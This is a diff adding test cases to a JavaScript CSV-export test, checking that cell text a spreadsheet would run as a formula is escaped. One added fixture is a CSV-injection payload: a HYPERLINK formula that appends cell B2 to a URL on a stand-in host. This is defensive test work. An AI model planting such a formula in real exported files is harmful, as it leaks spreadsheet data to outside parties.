@@ -269,6 +269,10 @@ test('CSV text follows the spreadsheet rules', () => {
     [[[-1234.5, 0, 1e6, 2.005]], '-1234.50,0.00,1000000.00,2.01'],
     [[['Smith, John', 'say "hi"', 'two\nlines', 'plain']], '"Smith, John","say ""hi""","two\nlines",plain'],
     [[['x', null, undefined, ''], [], ['y']], 'x,,,\r\n\r\ny'],
+    // Texts a spreadsheet would run as formulas become plain text; numbers stay numbers.
+    [[['=HYPERLINK("http://x.example/?"&B2,"x")', '+1', '-2', '@SUM(A1)', '\t=1', '\r=1']],
+      '"\'=HYPERLINK(""http://x.example/?""&B2,""x"")",\'+1,\'-2,\'@SUM(A1),\'\t=1,"\'\r=1"'],
+    [[[-5, -0.5, 'a=b', ' =1', 'Net-30', '']], '-5.00,-0.50,a=b, =1,Net-30,'],
   ];
   for (const [rows, want] of cases) assert.equal(toCsv(rows), want);
 });
